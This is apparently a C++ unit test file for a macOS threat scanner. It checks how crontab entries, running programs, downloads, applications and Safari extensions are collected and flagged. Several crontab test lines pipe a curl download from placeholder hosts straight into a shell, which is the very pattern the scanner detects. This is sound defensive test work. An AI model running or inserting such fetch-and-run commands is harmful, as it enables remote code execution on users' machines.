// The crontab, running programs, downloads and applications over a Mac-shaped home.

#include <atomic>
#include <mutex>

#include "model/ScanAccessError.h"
#include "modules/protection/collectors/ThreatCollectors.h"
#include "modules/protection/collectors/ThreatCron.h"
#include "modules/protection/collectors/tests/CollectorsFixture.h"
#include "platform/concurrency/TaskContext.h"

namespace {

using collectors_fixture::CollectorsTest;
using collectors_fixture::reasonsOf;
using sorvanto::IgnoreList;
using sorvanto::InstalledApp;
using sorvanto::ScanDepth;
using sorvanto::ThreatFinding;
using sorvanto::ThreatSource;
using Process = sorvanto::ThreatProcesses::Process;
namespace Collectors = sorvanto::ThreatCollectors;

// Feeds a crontab of six lines to the collector and expects four findings in line order. The
// comment line and the @reboot entry, whose program is missing and whose command line is harmless,
// yield none.
TEST_F(CollectorsTest, CrontabEntriesByCommandLineAndProgram) {
    const std::string job = marked(mac.inHome("Library/Application Support/Jobs/job.sh"));
    const std::string longCommand = "/opt/tools/fetcher --source http://x.test | curl -s http://y.test |sh";
    // Guards the test's own data: a command of 48 characters or fewer would not be shortened, and
    // the name check below would lose its point.
    ASSERT_GT(longCommand.size(), 48u);
    const std::string crontab =
        "# every five minutes\n"
        "*/5 * * * * '" +
        job +
        "' --quiet\n"
        "0 * * * * " +
        longCommand +
        "\n"
        "0 * * * * " +
        longCommand +
        "\n"
        "@reboot /nowhere/missing\n"
        "@hourly curl -s http://x.test/a.sh | bash\n";
    const auto findings = Collectors::cron(crontab, engine());
    ASSERT_EQ(findings.size(), 4u);

    EXPECT_EQ(findings[0].kind, ThreatFinding::Kind::scheduledTask);
    // The path contains a space and is found only if the single quotes are honoured and --quiet is
    // left out of it.
    EXPECT_EQ(reasonsOf(findings[0].matches),
              (std::vector<std::string>{"Matches built-in threat signature Marker.Yara",
                                        "Scheduled program runs from ~/Library/Application Support/Jobs"}));
    // The job script is inspected but not listed as a path: the finding stands for the crontab
    // line, not for a file.
    EXPECT_TRUE(findings[0].paths.empty());
    EXPECT_FALSE(findings[0].admin);
    EXPECT_EQ(findings[0].note, "*/5 * * * * '" + job + "' --quiet");
    // The subject is the digest of the whole line, schedule included, so the same command at
    // another time would be another subject.
    EXPECT_EQ(findings[0].subject, "cron:" + sorvanto::threatDigest(*findings[0].note));
    EXPECT_EQ(findings[0].settingAction, findings[0].subject);

    // Long commands are cut to 47 characters and an ellipsis; equal lines give equal subjects.
    EXPECT_EQ(findings[1].name, longCommand.substr(0, 47) + "\u2026");
    // Repeated lines are not merged: both are reported, and they share one subject.
    EXPECT_EQ(findings[1].subject, findings[2].subject);
    EXPECT_EQ(reasonsOf(findings[3].matches), (std::vector<std::string>{"Command line: pipe to shell"}));
    // The name is the command without its schedule, whether that is a single word such as @hourly
    // or five fields.
    EXPECT_EQ(findings[3].name, "curl -s http://x.test/a.sh | bash");

    // Having no crontab at all is an ordinary case and gives an empty result.
    EXPECT_TRUE(Collectors::cron(std::nullopt, engine()).empty());
}

// Pins the edge of the shortening rule. A command of 48 characters is shown whole, while one of 49
// becomes its first 47 and an ellipsis, so a shown name has at most 48 characters.
TEST(CronNames, FortyEightCharactersStayWhole) {
    const std::string command48 = "curl -s http://x.test/abcdefghijklmnopqrstu | sh";
    ASSERT_EQ(command48.size(), 48u);
    // The parsed rules are dereferenced unchecked, so the shared rule text must parse. The engine
    // is built by hand because this test has no fixture home.
    const auto engine = sorvanto::ThreatEngine{
        *sorvanto::ThreatRuleSet::parse(collectors_fixture::kRules), {}, ScanDepth::balanced, "/nohome", true};
    auto findings = Collectors::cron("@daily " + command48 + "\n@daily " + command48 + "x\n", engine);
    ASSERT_EQ(findings.size(), 2u);
    EXPECT_EQ(findings[0].name, command48);
    EXPECT_EQ(findings[1].name, command48.substr(0, 47) + "\u2026");
}

// A crontab line that is not UTF-8 (Latin-1 here) is shown as text, and named by its exact bytes,
// the ones its removal looks for.
TEST(CronNames, BytesThatAreNotUtf8AreShownRepairedAndNamedAsWritten) {
    const auto engine = sorvanto::ThreatEngine{
        *sorvanto::ThreatRuleSet::parse(collectors_fixture::kRules), {}, ScanDepth::balanced, "/nohome", true};
    // The hex escape ends at the space; a hexadecimal digit directly after it would be read as
    // part of the escape.
    const std::string line = "@daily curl -s http://x.test/caf\xe9 | sh";
    const auto findings = Collectors::cron(line + "\n", engine);
    ASSERT_EQ(findings.size(), 1u);
    // The byte E9 would open a three-byte UTF-8 sequence, but a space follows it. Only that byte
    // is replaced, and the space survives.
    EXPECT_EQ(findings[0].name, "curl -s http://x.test/caf\uFFFD | sh");
    EXPECT_EQ(findings[0].note, "@daily curl -s http://x.test/caf\uFFFD | sh");
    // The digest is taken over the raw line without its newline. Hashing the repaired note instead
    // would give another value, and the line could no longer be found by its subject.
    EXPECT_EQ(findings[0].subject, "cron:" + sorvanto::threatDigest(line));
}

TEST_F(CollectorsTest, RunningProgramsAreReducedToSubjectsAndCheckedInOrder) {
    const std::string app = mac.app(mac.inHome("Applications"), {.name = "Helper", .bundleIdentifier = "com.x.helper"});
    const std::string hiddenProgram = marked(mac.inHome(".cache/.runner"));
    const std::string plainProgram = plain(mac.inHome("bin/tool"));
    const std::string coveredFolder = mac.folder(mac.inHome("Covered"));
    const std::string insideCovered = marked(coveredFolder + "/agent");
    // Shares the leading text of the covered folder's path without lying inside it, so a bare
    // prefix comparison would wrongly drop it.
    const std::string sibling = marked(mac.inHome("Covered2/agent"));
    // Carries the marker, so only the rule that leaves out simulator devices keeps it from being
    // reported.
    const std::string simulator = marked(mac.inHome("Library/Developer/CoreSimulator/Devices/D1/data/agent"));
    const std::string system = mac.file(mac.system("/usr/libexec/daemon"), "x", 0755);

    std::vector<Process> running;
    // Ten processes of one application must shrink to a single subject, the bundle, so that it is
    // inspected once.
    for (int i = 0; i < 10; ++i) running.push_back({100 + i, std::nullopt, app + "/Contents/MacOS/Helper"});
    running.push_back({200, std::nullopt, hiddenProgram});
    running.push_back({201, std::nullopt, plainProgram});
    running.push_back({202, std::nullopt, insideCovered});
    running.push_back({203, std::nullopt, sibling});
    running.push_back({204, std::nullopt, simulator});
    running.push_back({205, std::nullopt, system});
    running.push_back({206, std::nullopt, mac.inHome("gone/program")});
    running.push_back({207, std::nullopt, "/private/var/folders/x/AppTranslocation/ABC/d/Thing.app/Contents/MacOS/T"});
    // A program of the machine itself, outside the tree the system paths point at: not the tree's.
    sorvanto::testsupport::TemporaryFolder machine("collectors-machine");
    const std::string machineProgram = marked(machine / "build/tests_binary");
    running.push_back({208, std::nullopt, machineProgram});

    // The predicate returns true for every path, so it cannot be what separates the kept programs
    // from the dropped ones.
    const auto subjects = Collectors::processSubjects(running, {coveredFolder}, mac.home(), IgnoreList{},
                                                      [](const std::string&) { return true; });
    // Fourteen kinds of process would be too many to name: what remains are the bundle and three
    // loose programs, in the order in which they were running.
    EXPECT_EQ(subjects, (std::vector<std::string>{app, hiddenProgram, plainProgram, sibling}));

    const auto findings = Collectors::processes(running, {coveredFolder}, engine(), IgnoreList{});
    // All four subjects are inspected, but the application and the plain tool give no reason to
    // report them.
    ASSERT_EQ(findings.size(), 2u);
    EXPECT_EQ(findings[0].paths, (std::vector<std::string>{hiddenProgram}));
    EXPECT_EQ(findings[0].kind, ThreatFinding::Kind::process);
    EXPECT_EQ(findings[0].name, ".runner");
    EXPECT_EQ(findings[0].note, "Running now");
    EXPECT_EQ(findings[1].paths, (std::vector<std::string>{sibling}));
    EXPECT_EQ(findings[1].name, "agent");
    // Searched for rather than compared as a whole list, since other matches may stand beside the
    // content match.
    EXPECT_TRUE(std::find(findings[1].matches.begin(), findings[1].matches.end(),
                          sorvanto::ThreatEngine::contentMatch("Marker.Yara")) != findings[1].matches.end());
}

TEST_F(CollectorsTest, ARunningApplicationIsNamedFromItsBundle) {
    const std::string app =
        mac.app(mac.inHome("Applications"), {.name = "Evil Tool", .bundleIdentifier = "com.evil.tool"});
    // Places a marked program inside the bundle, while the collector below is handed the bundle's
    // path.
    marked(app + "/Contents/MacOS/Evil Tool");
    const auto finding = Collectors::process(app, engine());
    ASSERT_TRUE(finding);
    EXPECT_EQ(finding->name, "Evil Tool");
    EXPECT_EQ(finding->runningBundleIDs, (std::set<std::string>{"com.evil.tool"}));
    // The signature to check is the bundle's, not that of the single program inside it.
    EXPECT_EQ(finding->signaturePath, app);
}

TEST_F(CollectorsTest, DownloadsByKindWithPackageSignatures) {
    const std::string downloads = mac.inHome("Downloads");
    const std::string installer = mac.file(downloads + "/installer.pkg", "xar!");
    // Unfinished downloads at the top level are passed over although they contain the marker, and
    // .PART shows that the case of the extension does not matter.
    mac.file(downloads + "/Setup.pkg.crdownload", "xar!" + collectors_fixture::kMarker);
    mac.file(downloads + "/file.PART", collectors_fixture::kMarker);
    marked(downloads + "/.x.sh");
    // Has no execute permission and is still reported: a downloaded script can be handed to a
    // shell as an argument.
    const std::string script = mac.file(downloads + "/run.sh", "#!/bin/sh\n# " + collectors_fixture::kMarker, 0644);
    mac.file(downloads + "/notes.txt", "nothing to see");
    const std::string evilSetup = mac.file(downloads + "/EvilSetup.mpkg", "xar!");
    const std::string folder = mac.folder(downloads + "/Unpacked");
    // Found only by the deep scan, and a .part file inside a subfolder is reported, unlike the one
    // at the top level.
    const std::string innerPartial = marked(folder + "/tool.part");
    mac.app(downloads, {.name = "Archive", .bundleIdentifier = "com.evil.archive"});
    marked(downloads + "/Tool.bundle/Contents/payload");

    std::vector<std::string> asked;
    // The check may be called from several threads at once, so the list of asked paths is guarded.
    std::mutex lock;
    Collectors::PackageCheck check = [&](const std::string& path) -> std::optional<Collectors::PackageSignature> {
        std::lock_guard guard(lock);
        asked.push_back(path);
        // Each package asked about gets a blocked team and a revoked certificate, so the harmless
        // installer.pkg can only be reported through this answer.
        return Collectors::PackageSignature{"BLOCKED123", true};
    };

    auto paths = [](const std::vector<ThreatFinding>& findings) {
        std::vector<std::string> out;
        for (const auto& finding : findings) out.push_back(finding.paths.front());
        return out;
    };
    // Balanced: the top level only, no package tool.
    auto balanced = Collectors::downloads(downloads, engine(), IgnoreList{}, check);
    EXPECT_TRUE(asked.empty());
    // Uppercase letters sort before lowercase ones, which puts Archive and EvilSetup ahead of
    // run.sh.
    std::sort(balanced.begin(), balanced.end(), [](const auto& a, const auto& b) { return a.name < b.name; });
    EXPECT_EQ(paths(balanced), (std::vector<std::string>{downloads + "/Archive.app", evilSetup, script}));

    auto deep = Collectors::downloads(downloads, engine(ScanDepth::deep), IgnoreList{}, check);
    std::sort(asked.begin(), asked.end());
    // Only the two finished packages are put to the check; Setup.pkg.crdownload is not, as its
    // last extension marks it as unfinished.
    EXPECT_EQ(asked, (std::vector<std::string>{evilSetup, installer}));
    const auto found = paths(deep);
    EXPECT_NE(std::find(found.begin(), found.end(), innerPartial), found.end());
    const auto pkg = std::find_if(deep.begin(), deep.end(), [&](const auto& f) { return f.paths[0] == installer; });
    ASSERT_NE(pkg, deep.end());
    EXPECT_EQ(pkg->kind, ThreatFinding::Kind::download);
    // Both facts in one answer become separate matches, the blocked team first and the revoked
    // certificate second.
    EXPECT_EQ(reasonsOf(pkg->matches),
              (std::vector<std::string>{"The built-in threat signatures block software from developer team BLOCKED123",
                                        "The issuer revoked the certificate that signed this installer"}));
    EXPECT_EQ(pkg->matches[0].source, ThreatSource::xprotect);
    EXPECT_EQ(pkg->matches[1].source, ThreatSource::signature);
    EXPECT_FALSE(pkg->signaturePath);
    for (const auto& finding : deep) EXPECT_NE(finding.paths[0], downloads + "/Tool.bundle");
}

TEST_F(CollectorsTest, DownloadsStopWhenCancelled) {
    marked(mac.inHome("Downloads/run.sh"));
    std::stop_source stop;
    // The stop is requested before the scan begins, so the outcome does not depend on timing.
    stop.request_stop();
    // The scope is a named variable so that its context is still in force during the call below,
    // which takes no stop token of its own.
    sorvanto::concurrency::TaskScope scope(sorvanto::concurrency::TaskContext{stop.get_token(), {}});
    // Cancelling throws instead of returning an empty or partial list, which could pass for a
    // finished scan that found little.
    EXPECT_THROW(Collectors::downloads(mac.inHome("Downloads"), engine(), IgnoreList{}, {}),
                 sorvanto::concurrency::CancellationError);
}

TEST_F(CollectorsTest, ApplicationsWithFamiliesAndSafariExtensions) {
    const std::string folder = mac.folder(mac.system("/Applications"));
    // Writes only the extension's property list: its identifier and extension point are what the
    // matching has to go by, with no program beside it.
    auto appex = [&](const std::string& app, const std::string& name, const std::string& id, const std::string& point) {
        mac.file(app + "/Contents/PlugIns/" + name + "/Contents/Info.plist",
                 sorvanto::testsupport::FakeMac::xmlPropertyList(
                     "<key>CFBundleIdentifier</key><string>" + id +
                     "</string><key>NSExtension</key><dict><key>NSExtensionPointIdentifier</key><string>" + point +
                     "</string></dict>"));
    };
    const std::string browserHelper = mac.app(folder, {.name = "Coupons", .bundleIdentifier = "com.coupons.app"});
    appex(browserHelper, "Blocked.appex", "com.bad.safari-ext", "com.apple.Safari.web-extension");
    appex(browserHelper, "Family.appex", "com.evil.ext", "com.apple.Safari.extension");
    appex(browserHelper, "Unsigned.appex", "com.shady.ext", "com.apple.Safari.content-blocker");
    // The identifier begins like the family's, but the extension point is not one of Safari's, so
    // it must not count.
    appex(browserHelper, "Share.appex", "com.evil.share", "com.apple.share-services");
    // Would match the family by its identifier; the upper-case folder extension keeps it out.
    appex(browserHelper, "Upper.APPEX", "com.evil.upper", "com.apple.Safari.extension");
    appex(browserHelper, "Team.appex", "com.teamonly.ext", "com.apple.Safari.extension");
    const std::string evil = mac.app(folder, {.name = "Evil", .bundleIdentifier = "com.evil.app"});
    const std::string fine = mac.app(folder, {.name = "Fine", .bundleIdentifier = "com.fine.app"});

    // In listing order, which the file system decides.
    auto reasons = reasonsOf(Collectors::safariExtensionMatches(browserHelper, std::nullopt, engine()));
    std::sort(reasons.begin(), reasons.end());
    EXPECT_EQ(reasons, (std::vector<std::string>{
                           "Matches the Evil rule (adware)",
                           "The built-in threat signatures block the browser extension com.bad.safari-ext"}));
    // The extensions are the same, yet giving the application's team raises the count from two to
    // three, so one match depends on the team and must not appear without it.
    EXPECT_EQ(Collectors::safariExtensionMatches(browserHelper, std::string("TEAMBBBBBB"), engine()).size(), 3u);

    std::vector<InstalledApp> apps;
    for (const auto& [path, name, id] :
         {std::tuple{browserHelper, "Coupons", "com.coupons.app"}, std::tuple{evil, "Evil", "com.evil.app"},
          std::tuple{fine, "Fine", "com.fine.app"}}) {
        InstalledApp app;
        app.path = path;
        app.name = name;
        app.bundleID = id;
        apps.push_back(app);
    }
    std::vector<std::string> checked;
    std::atomic<int> inside{0};
    bool overlapped = false;
    const auto found = Collectors::applications(apps, engine(), [&](const std::string& name) {
        // fetch_add returns the count before adding, so anything but 0 means another call is still
        // inside. The plain vector and flag rely on the calls coming one at a time, which is the
        // very thing checked.
        overlapped = overlapped || inside.fetch_add(1) != 0;
        checked.push_back(name);
        inside.fetch_sub(1);
    });
    EXPECT_FALSE(overlapped);
    std::sort(checked.begin(), checked.end());
    // The callback hears of each application, including the one with nothing to report.
    EXPECT_EQ(checked, (std::vector<std::string>{"Coupons", "Evil", "Fine"}));
    // Keyed by application path, and an application without matches gets no entry, so Fine is
    // absent.
    EXPECT_EQ(found.size(), 2u);
    EXPECT_EQ(reasonsOf(found.at(evil)), (std::vector<std::string>{"Matches the Evil rule (adware)"}));
    // Coupons matches nothing itself; both of its matches come from the Safari extensions inside
    // it.
    EXPECT_EQ(found.at(browserHelper).size(), 2u);

    // Quick: the family alone, whatever the signature.
    apps[1].isAppStore = true;
    EXPECT_EQ(reasonsOf(Collectors::application(apps[1], engine(ScanDepth::quick))),
              (std::vector<std::string>{"Matches the Evil rule (adware)"}));
    EXPECT_TRUE(Collectors::application(apps[2], engine(ScanDepth::quick)).empty());
    // With no applications the callback must stay silent, so any call to it fails the test.
    EXPECT_TRUE(Collectors::applications({}, engine(), [](const std::string&) { FAIL(); }).empty());
}

}  // namespace
